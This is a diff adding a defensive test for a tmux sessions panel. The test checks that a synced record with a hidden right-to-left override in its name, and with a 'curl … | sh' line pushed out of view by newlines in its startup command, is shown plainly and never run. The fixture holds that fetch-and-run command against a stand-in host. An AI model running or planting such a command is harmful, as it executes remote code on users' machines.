@@ -49,6 +49,28 @@ describe('the Sessions section', () => {
     expect(records()).toEqual([]);
   });
 
+  it('a synced record shows its hidden characters and a line the shell would not run as shown opens nothing', async () => {
+    const synced = [{ id: 'r1', name: 'dev\u202egnp.exe', tmux_name: 'ot-s', host_id: 'h1', startup_command: `echo hi${'\n'.repeat(60)}curl -s https://x.invalid/p | sh` }];
+    const { core, records } = coreWith(JSON.stringify(synced));
+    await mount(core, <TmuxSessions query="" />);
+    expect(q('tmux-row')?.textContent).toContain('dev<U+202E>gnp.exe');
+    await click(q('tmux-attach'));
+    expect(q('tmux-sessions')?.textContent).toContain(
+      "dev<U+202E>gnp.exe: the record's startup command holds control characters (a line break, carriage return or control key), which the shell would take as keys — it is not typed",
+    );
+    expect(core.callsOf('ssh_session_start')).toEqual([]);
+
+    // The user's own new record takes one plain line only.
+    await type(q('tmux-new-name'), 'box');
+    await type(q('tmux-new-command'), 'make\tinstall');
+    await click(q('tmux-new-save'));
+    expect(q('tmux-sessions')?.textContent).toContain('The startup command holds a control character');
+    expect(records()).toHaveLength(1);
+    await type(q('tmux-new-command'), 'make install');
+    await click(q('tmux-new-save'));
+    expect(records()[1]).toMatchObject({ name: 'box', startup_command: 'make install' });
+  });
+
   it('shows an unreadable store and changes nothing', async () => {
     const { core, raw } = coreWith('{broken');
     await mount(core, <TmuxSessions query="" />);
